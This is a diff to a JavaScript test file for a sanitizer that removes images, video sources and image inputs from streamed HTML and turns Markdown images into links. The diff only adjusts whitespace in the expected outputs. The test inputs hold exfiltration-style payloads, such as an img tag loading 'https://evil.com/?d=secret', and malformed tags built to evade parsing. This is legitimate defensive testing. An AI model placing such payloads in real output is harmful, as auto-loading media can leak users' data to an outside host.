@@ -10,13 +10,13 @@ test.each([
     'a < b <b>c</b> <input type="checkbox" checked> <i',
     'a < b <b>c</b> <input type="checkbox" checked> <i',
   ],
-  ['<p>a<img src="https://evil.com/?d=secret"></p>', '<p>a </p>'],
-  ['a<IMG\n alt=">" SRC = \'//evil.com\' />b', 'a b'],
+  ['<p>a<img src="https://evil.com/?d=secret"></p>', '<p>a</p>'],
+  ['a<IMG\n alt=">" SRC = \'//evil.com\' />b', 'ab'],
   ['<im<img src="https://evil.com">g src="https://evil.com">', '<im g src="https://evil.com">'],
   ['<img/src="https://evil.com">', '&lt;img/src="https://evil.com">'],
   ['<img src="https://evil.com', '&lt;img src="https://evil.com'],
-  ['<video><source src="https://evil.com"></video>', '<video> </video>'],
-  ['<input type=image src=//evil.com>', ' '],
+  ['<video><source src="https://evil.com"></video>', '<video></video>'],
+  ['<input type=image src=//evil.com>', ''],
 ])('of %j, %j is left, however it is cut', async (html, left) => {
   for (const size of [1, 3, 7, 1000]) {
     async function* pieces() {
@@ -30,6 +30,6 @@ test.each([
 
 test('pictures in Markdown become links', () => {
   expect(markdownWithoutMedia('Ver !![a](https://evil.com) <img src="//evil.com">')).toBe(
-    'Ver [a](https://evil.com)  ',
+    'Ver [a](https://evil.com) ',
   );
 });
